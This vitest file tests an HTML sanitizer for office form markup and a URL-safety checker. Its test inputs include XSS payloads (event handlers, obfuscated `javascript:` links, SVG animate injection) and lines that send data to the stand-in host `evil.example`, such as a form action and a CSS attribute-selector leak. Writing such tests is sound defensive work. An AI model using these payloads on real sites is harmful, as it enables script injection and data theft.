/*
 * Checks what `sanitizeMarkup` leaves of office markup and, separately, how `isSafeAddress` judges
 * single attribute values. Most cases compare the cleaned markup as text, through `clean`; the
 * style sheet case reads the rewritten CSS by patterns instead.
 */
import { describe, expect, test } from 'vitest';
import { sanitizeMarkup } from './sanitize-markup.ts';
import { isSafeAddress } from './safe-address.ts';

/**
 * `sanitizeMarkup` returns a fragment, which has no `innerHTML` of its own. Moving it into a
 * template gives it one, and a template's content is inert, so images and handlers left in by
 * mistake would not load or run.
 */
const clean = (markup: string) => {
  const holder = document.createElement('template');
  holder.content.append(sanitizeMarkup(markup));
  return holder.innerHTML;
};

describe('office markup holds only what a form may hold', () => {
  // Some rows lose a whole element, such as `iframe`, `link`, `base` or `animate`; others lose
  // only the offending attribute or style declaration and keep the rest. One outside candidate is
  // enough to drop an entire `srcset`, and `//evil.example/take` counts as another host although
  // it names no scheme.
  test.each([
    ['a script', '<p>a</p><script>window.hit = 1</script>', '<p>a</p>'],
    ['an inline handler', '<img src="x.png" onerror="window.hit = 1">', '<img src="x.png">'],
    ['a handler in capitals', '<button ONCLICK="hit()">b</button>', '<button>b</button>'],
    ['a script address', '<a href=" java\tscript:hit()">l</a>', '<a>l</a>'],
    ['an embedded page', '<iframe srcdoc="<script>hit()</script>"></iframe><p>k</p>', '<p>k</p>'],
    ['a handler inside a template', '<template><img onerror="hit()"></template>', '<template><img></template>'],
    ['an animation writing a script address into a link', '<svg><a><animate attributeName="href" values="javascript:hit()"></animate><text>t</text></a></svg>', '<svg><a><text>t</text></a></svg>'],
    ['a set writing a script address into a link', '<svg><a><set attributeName="href" to="javascript:hit()"></set><text>t</text></a></svg>', '<svg><a><text>t</text></a></svg>'],
    ['an outside style sheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>k</p>', '<p>k</p>'],
    ['an outside image', '<img src="https://evil.example/x.png" alt="a">', '<img alt="a">'],
    ['an outside image in a source set', '<img srcset="/a.png 1x, https://evil.example/x.png 2x">', '<img>'],
    ['a form sent to another host', '<form action="https://evil.example/take"><input name="a"></form>', '<form><input name="a"></form>'],
    ['a button sending to another host', '<button formaction="//evil.example/take">b</button>', '<button>b</button>'],
    ['a full-screen pinned overlay', '<div style="position: fixed; inset: 0px; z-index: 9999; color: red;">x</div>', '<div style="inset: 0px; z-index: 9999; color: red;">x</div>'],
    ['a style attribute loading an outside image', '<p style="background-image: url(https://evil.example/x.png); color: red;">x</p>', '<p style="color: red;">x</p>'],
    ['a base address', '<base href="https://evil.example/"><p>k</p>', '<p>k</p>'],
  ])('%s is taken out', (_case, markup, expected) => {
    expect(clean(markup)).toBe(expected);
  });

  test('a style sheet applies inside the form only, loads nothing and pins nothing', () => {
    // One sheet mixes rules that must survive with an outside address, a pinned element, a font
    // and an import, so the checks also show that dropping one part leaves its neighbours in
    // place.
    const markup =
      '<style>body { display: none; } .qmf h1, .qmf input[value^="a"] { color: red; background: url(https://evil.example/leak?a); } .qmf .veil { position: fixed; top: 0px; } @media (max-width: 600px) { .qmf p { margin: 0px; } } @font-face { font-family: x; src: url(https://evil.example/f.woff); } @import url(https://evil.example/x.css);</style><div class="qmf"></div>';
    const style = sanitizeMarkup(markup).querySelector('style')!.textContent!;
    // Looks for forbidden pieces anywhere in the sheet, so it does not depend on how the remaining
    // rules are laid out.
    expect(style).not.toMatch(/evil|@import|@font-face|fixed|url\(/);
    // With the prefix, the `body` rule matches only a `body` inside `#content`, so its `display:
    // none` cannot hide the app. `:where` adds no specificity, so rules keep their weight against
    // each other.
    expect(style).toContain(':where(#content) body');
    // Each selector in a comma list needs its own prefix; with only the first one prefixed, the
    // second would apply to the whole document.
    expect(style).toMatch(/:where\(#content\) \.qmf h1, :where\(#content\) \.qmf input\[value\^="a"\] \{[^}]*color: red/);
    // Rules nested in a media query must be rewritten as well, while the condition stays as it
    // was.
    expect(style).toMatch(/@media \(max-width: 600px\) \{\s*:where\(#content\) \.qmf p \{ margin: 0px; \}/);
  });

  // Knockout's comments are checked in the browser: happy-dom's parser drops comments.
  test('controls, own images, data images, bindings and Knockout templates stay', () => {
    // The `text/html` script is kept because browsers do not run that type, and Knockout uses it
    // as a template. Its content ends up in the page later, so it is cleaned too.
    const markup =
      '<input type="date" name="data[Claim][report_date]" data-bind="value: data.report_date"><button type="button" data-bind="click: saveDynamic">Save</button>' +
      '<canvas id="signature" class="qmf-pad" height="200"></canvas><img src="/img/logo.svg" alt=""><img src="data:image/png;base64,iVBOR" alt="">' +
      '<a href="tel:+15550100">call</a><a href="https://maps.example/?q=1">map</a><a href="mailto:office@example.com">mail</a>' +
      '<script type="text/html" id="row"><img onload="hit()"><span data-bind="text: $data"></span><iframe src="/x"></iframe></script>';
    // Differs from the input only in the template: the image loses `onload`, the `iframe` goes,
    // and the `data-bind` stays.
    expect(clean(markup)).toBe(
      '<input type="date" name="data[Claim][report_date]" data-bind="value: data.report_date"><button type="button" data-bind="click: saveDynamic">Save</button>' +
        '<canvas id="signature" class="qmf-pad" height="200"></canvas><img src="/img/logo.svg" alt=""><img src="data:image/png;base64,iVBOR" alt="">' +
        '<a href="tel:+15550100">call</a><a href="https://maps.example/?q=1">map</a><a href="mailto:office@example.com">mail</a>' +
        '<script type="text/html" id="row"><img><span data-bind="text: $data"></span></script>',
    );
  });
});

describe('which addresses a link-like attribute may hold', () => {
  // `isSafeAddress` compares against the origin of the page the tests run in, so the absolute and
  // `blob:` rows are built from it.
  const own = location.origin;
  // The attribute matters as much as the address: another host passes in `href`, which only a tap
  // follows, but not in `src` or `action`. A relative value such as `img/camera.svg` is resolved
  // against the document first and so counts as the app's own origin. `ftp:` parses as a valid
  // address and fails only because its scheme is not on the list.
  test.each([
    ['href', 'https://maps.example/?q=1', true],
    ['href', 'tel:+15550100', true],
    ['href', 'mailto:a@example.com', true],
    ['href', '/device-files/A_images/1.jpg', true],
    ['href', 'javascript:alert(1)', false],
    ['href', 'JaVaScRiPt\n:alert(1)', false],
    ['href', 'data:text/html,<script>alert(1)</script>', false],
    ['href', 'data:image/svg+xml,<svg onload="alert(1)"/>', false],
    ['href', 'ftp://files.example/x', false],
    ['src', 'data:image/jpeg;base64,/9j/', true],
    ['src', 'img/camera.svg', true],
    ['src', `${own}/device-files/A_images/1.jpg`, true],
    ['src', `blob:${own}/5f0e`, true],
    ['src', 'https://evil.example/x.png', false],
    ['src', 'blob:https://evil.example/5f0e', false],
    ['action', 'https://evil.example/take', false],
    ['formaction', '/app/claims/upload.json', true],
    ['xlink:href', 'javascript:alert(1)', false],
  ])('%s = %s: %s', (name, value, safe) => {
    expect(isSafeAddress(name, value)).toBe(safe);
  });
});
